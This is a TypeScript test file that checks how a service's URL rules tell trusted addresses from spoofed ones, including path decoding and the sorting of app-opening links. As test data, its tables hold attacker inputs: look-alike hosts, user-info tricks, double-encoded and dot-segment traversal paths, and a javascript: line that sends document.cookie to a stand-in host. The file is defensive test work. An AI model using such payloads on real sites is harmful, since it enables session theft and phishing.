/*
 * Checks how addresses are told apart: whether one belongs to the service or a partner, which page
 * of the service it names, and what becomes of a link that opens the app. Tables of literal
 * addresses go through the rules, and near misses stand beside the matches, so loosening a rule to
 * a plain text search fails here. The first groups cover origin and whole path segments, the next
 * the decoding of paths, and the last the documents, links and sign-in queries built on them. The
 * tests share only constants, so their order does not matter.
 */
import { SIGN_IN_OR_OUT_LINKS } from '@test/link_fixtures';

import {
  carriesSignInToken,
  isAppleAuthorizeAddress,
  isHandOverPage,
  isPageDocument,
  isPaymentAddress,
  isServiceAddress,
  isServicePageAt,
  isSignedInPage,
  isSignOutPage,
  isTokenSignInPage,
  isUnder,
  pathHolds,
  printOrderId,
  servicePath,
  signInNextPath,
  sortLink,
} from './address_rules';

/**
 * Ends in a slash, so the tables append paths without one (`${BASE}user`); `PAY` has no slash and
 * `APPLE` already includes its path.
 */
const BASE = 'https://orvalle.example/';
const PAY = 'https://api.pay.example';
const APPLE = 'https://appleid.example/auth/authorize';

/** The forms in which a hostile address carries a trusted one (`origin`, with `path`) without being on it. */
function hostile(origin: string, path: string): [string, string][] {
  // `hostname` leaves out any port, so the entries that add `:443` or `:8443` stay well formed.
  const { protocol, hostname } = new URL(origin);
  return [
    ['in a query', `https://evil.example/x?r=${origin}${path}`],
    ['in a fragment', `https://evil.example/#${origin}${path}`],
    ['as user-info', `${protocol}//${hostname}@evil.example${path}`],
    ['as user-info with a password', `${protocol}//${hostname}:443@evil.example${path}`],
    ['a look-alike host (suffix)', `${protocol}//${hostname}.evil.example${path}`],
    ['a look-alike host (prefix)', `${protocol}//x${hostname}${path}`],
    ['another port', `${protocol}//${hostname}:8443${path}`],
    ['another scheme', `${protocol === 'https:' ? 'http:' : 'https:'}//${hostname}${path}`],
    ['a script address', `javascript:location='${origin}${path}'`],
    ['not an address', `${hostname}${path}`],
  ];
}

// Each row binds a rule to its setting, leaving a function of the address alone. Origin and path
// are given apart because `hostile` puts them together in its own ways; joined, they must form an
// address the rule accepts.
describe.each([
  ['the service', (url: string) => isServiceAddress(url, BASE), BASE, '/user'],
  ['the payment service', (url: string) => isPaymentAddress(url, PAY), PAY, '/v1/tokens'],
  [
    'the Apple sign-in',
    (url: string) => isAppleAuthorizeAddress(url, APPLE),
    'https://appleid.example',
    '/auth/authorize',
  ],
  ['a sign-out page', (url: string) => isSignOutPage(url, BASE), BASE, '/logout'],
  ['the token sign-in page', (url: string) => isTokenSignInPage(url, BASE), BASE, '/login/token'],
  ['a top or user page', (url: string) => isSignedInPage(url, BASE), BASE, '/user'],
])('%s', (_name, rule, origin, path) => {
  const trusted = `${origin.replace(/\/$/, '')}${path}`;

  test('holds for its own address, with any query and fragment', () => {
    expect(rule(trusted)).toBe(true);
    // The reverse of the query and fragment entries in `hostile`: a foreign address carried there
    // must not spoil a match, just as a trusted one must not make it.
    expect(rule(`${trusted}?next=https://evil.example/#https://evil.example/`)).toBe(true);
  });

  test.each(hostile(origin.replace(/\/$/, ''), path))('not for its address %s: %s', (_form, url) => {
    expect(rule(url)).toBe(false);
  });
});

describe('paths are compared by whole segments', () => {
  test.each([
    ['/user', '/user', true],
    ['/user/tickets', '/user', true],
    ['/ja/user', '/user', true],
    ['/users', '/user', false],
    ['/topics', '/top', false],
    ['/x/logout', '/logout', true],
    ['/logout-help', '/logout', false],
    ['/pdf/A.pdf', '/pdf/', true],
    ['/pdf', '/pdf/', false],
    ['/bought/ORD-1', '/bought/', true],
    ['/unbought/ORD-1', '/bought/', false],
  ])('%s holds %s: %s', (pathname, fragment, holds) => {
    // A fragment may start at any segment, so `/ja/user` holds `/user`, but it must end where a
    // segment ends, so `/users` does not. A fragment with a closing slash also needs that slash in
    // the path: `/pdf` alone does not hold `/pdf/`.
    expect(pathHolds(`https://orvalle.example${pathname}`, fragment)).toBe(holds);
  });

  test('a service under a path takes only the pages below that path', () => {
    const base = 'https://orvalle.example/app/';
    expect(isServiceAddress('https://orvalle.example/app/user', base)).toBe(true);
    // The base matches even without its closing slash, yet the next case shows that `/app` is no
    // mere text prefix: `/apple/user` stays outside.
    expect(isServiceAddress('https://orvalle.example/app', base)).toBe(true);
    expect(isServiceAddress('https://orvalle.example/apple/user', base)).toBe(false);
    expect(isServiceAddress('https://orvalle.example/user', base)).toBe(false);
  });

  test('an unset setting matches nothing', () => {
    expect(isPaymentAddress(`${PAY}/v1`, '')).toBe(false);
    expect(isAppleAuthorizeAddress(APPLE, '')).toBe(false);
  });
});

describe('paths are read as the service reads them', () => {
  const JP = 'https://orvalle.example/jp/';
  // The tables below pick a rule by its key, so a key renamed here must be renamed in their rows
  // too.
  const rules: Record<string, (url: string) => boolean> = {
    'sign-out': (url) => isSignOutPage(url, BASE),
    'token sign-in': (url) => isTokenSignInPage(url, BASE),
    'sign-in': (url) => isServicePageAt(url, BASE, '/login'),
    'top or user': (url) => isSignedInPage(url, BASE),
    pdf: (url) => pathHolds(url, '/pdf/'),
    bought: (url) => isServicePageAt(url, BASE, '/bought/'),
    // `printOrderId` returns the id itself; undefined means the address is not a print page.
    print: (url) => printOrderId(url) !== undefined,
    'hand-over': (url) => isHandOverPage(url, BASE),
    'under /jp/': (url) => isUnder(url, JP),
  };

  // Encoded letters, digits, "-", ".", "_" and "~" are the characters themselves, in either hex case.
  test.each<[string, string]>([
    ['sign-out', '/%6Cogout'],
    ['sign-out', '/%6cogout'],
    ['sign-out', '/user/u%6Esubscribe/succeed'],
    ['sign-out', '/user/u%6esubscribe/succeed'],
    ['token sign-in', '/l%6Fgin/token'],
    ['token sign-in', '/login/t%6fken'],
    ['sign-in', '/%6Cogin'],
    ['sign-in', '/%6cogin'],
    ['top or user', '/t%6Fp'],
    ['top or user', '/t%6fp'],
    ['top or user', '/%75ser/tickets'],
    ['pdf', '/%70df/ORD-1.pdf'],
    ['pdf', '/pd%66/ORD-1.pdf'],
    ['bought', '/b%6Fught/ORD-1'],
    ['bought', '/b%6fught/ORD-1'],
    ['print', '/subscribers/ORD-1/pri%6Et'],
    ['print', '/subscribers/ORD-1/pri%6et'],
    ['hand-over', '/login/facebook/d%61ta'],
    ['hand-over', '/login/t%77itter/data'],
    ['under /jp/', '/%6Ap/user'],
    ['under /jp/', '/%6ap/user'],
  ])('%s: %s', (rule, path) => {
    // The URL parser leaves `%6C` in a pathname as it stands, so comparing the raw path would miss
    // `/%6Cogout`, which has to count as `/logout`.
    expect(rules[rule](`https://orvalle.example${path}`)).toBe(true);
  });

  // Nothing else is decoded: no separator, dot segment or second encoding comes out of a path.
  test.each<[string, string]>([
    ['sign-out', '/x%2Flogout'],
    ['sign-out', '/%256Cogout'],
    ['sign-out', '/logout%3F'],
    ['sign-out', '/logout%23'],
    ['sign-out', '/l%C3%B6gout'],
    ['token sign-in', '/login%2Ftoken'],
    ['top or user', '/user%5C'],
    ['print', '/subscribers/ORD-1%2Fprint'],
    ['under /jp/', '/jp%2Fuser'],
    ['under /jp/', '/jp%5Cuser'],
    ['under /jp/', '/x/%252E%252E/jp/user'],
    ['under /jp/', '/x/%2E%2E%2Fjp/user'],
    ['under /jp/', '/%6Apx/user'],
    ['under /jp/', '/user'],
  ])('not %s: %s', (rule, path) => {
    // `/%256Cogout` would turn into `/logout` if decoded twice, and `/x%2Flogout` would gain a
    // `logout` segment if `%2F` became a slash. The last two rows fail for plainer reasons:
    // `/%6Apx/user` reads as `/jpx/user`, and `/user` lies outside `/jp/`.
    expect(rules[rule](`https://orvalle.example${path}`)).toBe(false);
  });

  test('a base with a path of its own is read the same way', () => {
    expect(isUnder('https://orvalle.example/jp/user', 'https://orvalle.example/%6Ap/')).toBe(true);
    expect(isSignOutPage('https://orvalle.example/%6Ap/%6Cogout', JP)).toBe(true);
    // `%2F` stays encoded, so `jp%2Flogout` is a single segment and not a page below `/jp/`.
    expect(isServiceAddress('https://orvalle.example/%6Ap%2Flogout', JP)).toBe(false);
  });

  test.each<[string, string]>([
    ['/a/%2e%2E/%6C%6fgout', '/logout'],
    ['/a\\..\\%7Euser', '/~user'],
    ['/%41%5a%61%7a%30%39%2D%2e%5F%7e', '/AZaz09-._~'],
    ['/%2F%2f%5C%25%3F%23%C3%A9%20', '/%2F%2f%5C%25%3F%23%C3%A9%20'],
    ['/%256C', '/%256C'],
  ])('the path of %s is %s', (path, read) => {
    // `servicePath` receives a parsed URL, so dot segments are already resolved and backslashes
    // already turned into slashes. `/a/%2e%2E/%6C%6fgout` arrives as `/%6C%6fgout` and only then
    // becomes `/logout`. Escapes that are kept also keep their hex case, as `%2F%2f` shows.
    expect(servicePath(new URL(`https://orvalle.example${path}`))).toBe(read);
  });

  test.each<[string, string]>([
    ['subscribers/ORD%2D7/print', 'ORD-7'],
    ['subscribers/ORD%2d7/print', 'ORD-7'],
    ['subscribers/ORD%2F7/print', 'ORD%2F7'],
  ])('the order id of %s is %s', (path, id) => {
    // The id gets the same limited decoding as the path: `%2D` becomes a hyphen, while `%2F` stays
    // in the returned id.
    expect(printOrderId(`${BASE}${path}`)).toBe(id);
  });
});

describe('documents a page makes for itself', () => {
  test.each<[string, boolean]>([
    ['about:blank', true],
    ['about:srcdoc', true],
    [`blob:${BASE}5f0c-41`, true],
    ['blob:https://evil.example/5f0c-41', false],
    ['blob:null/5f0c-41', false],
    ['about:config', false],
    ['data:text/html,<p>x</p>', false],
    [`${BASE}user`, false],
  ])('%s: %s', (url, made) => {
    // A blob address names the origin that made it, so only one made under the service's origin
    // counts; `blob:null` names none. Of the `about:` addresses, `about:config` shows that the
    // scheme alone is not enough.
    expect(isPageDocument(url, BASE)).toBe(made);
  });
});

describe('links that open the app', () => {
  test.each([
    [
      'a page of the service',
      `${BASE}user/tickets?kind=1`,
      { kind: 'service', url: `${BASE}user/tickets?kind=1` },
    ],
    ['the Twitter redirect', 'twittersdk://?oauth_token=t&oauth_verifier=v', { kind: 'signInRedirect' }],
    [
      'a script',
      "javascript:fetch('//evil.example/?'+document.cookie)//http",
      { kind: 'dropped', shown: 'javascript: address' },
    ],
    [
      'a foreign page',
      'https://evil.example/fake-login?u=1#x',
      { kind: 'dropped', shown: 'https://evil.example/fake-login' },
    ],
    [
      'user-info on the service',
      'https://someone:pw@orvalle.example/user',
      { kind: 'dropped', shown: 'https://orvalle.example/user' },
    ],
    [
      'another port',
      'https://orvalle.example:8443/user?t=1',
      { kind: 'dropped', shown: 'https://orvalle.example:8443/user' },
    ],
    [
      'plain http to an https service',
      'http://orvalle.example/user',
      { kind: 'dropped', shown: 'http://orvalle.example/user' },
    ],
    ['an intent', 'intent://scan/#Intent;scheme=zxing;end', { kind: 'dropped', shown: 'intent: address' }],
    ['not an address', 'user/tickets', { kind: 'dropped', shown: '<not an address>' }],
    ...SIGN_IN_OR_OUT_LINKS.map(([name, path, shown]) => [
      name,
      `${BASE}${path}`,
      { kind: 'signsInOrOut', shown: `${BASE}${shown}` },
    ]),
  ] as [string, string, object][])('%s', (_name, link, sorted) => {
    // `shown` drops user-info, query and fragment but keeps a port, and for a script or an intent
    // only the scheme is left. A link to a service page keeps its full `url`, query included,
    // while dropped and sign-in or sign-out links are expected to carry no `url`.
    expect(sortLink(link, BASE, 'twittersdk://')).toEqual(sorted);
  });
});

describe('a sign-in address, read from its parsed query', () => {
  test.each([
    ["the service's form", `${BASE}login?next=%2Fuser%2Ftickets%3Fkind%3D1`, 'user%2Ftickets%3Fkind%3D1'],
    ['beside other parameters', `${BASE}login?a=1&next=%2Fuser&b=2`, 'user'],
    ['not encoded', `${BASE}login?next=/user`, undefined],
    ['another parameter ending in "next"', `${BASE}login?xnext=%2Fuser`, undefined],
    ['in the fragment', `${BASE}login#next=%2Fuser`, undefined],
    ['in the path', `${BASE}login/next=%2Fuser`, undefined],
    ['none', `${BASE}login`, undefined],
  ])('the page to go on to: %s', (_name, url, next) => {
    // The value comes back still encoded, with only its leading `%2F` removed:
    // `%2Fuser%2Ftickets%3Fkind%3D1` gives `user%2Ftickets%3Fkind%3D1`. A bare `/user` lacks that
    // encoded slash and gives undefined.
    expect(signInNextPath(url)).toBe(next);
  });

  test.each([
    ['the token sign-in page', `${BASE}login/token?id=u&token=t`, true],
    ['a token parameter', `${BASE}login?next=%2Fuser&token=t`, true],
    ['"token" only inside the next page', `${BASE}login?next=%2Ftokens`, false],
    ['"token" only in the fragment', `${BASE}login#token`, false],
    ['a plain sign-in page', `${BASE}login`, false],
  ])('carries the token sign-in: %s', (_name, url, carries) => {
    // The word has to be a parameter's name: `next=%2Ftokens` has it only inside a value, and
    // `#token` is outside the query.
    expect(carriesSignInToken(url, BASE)).toBe(carries);
  });
});
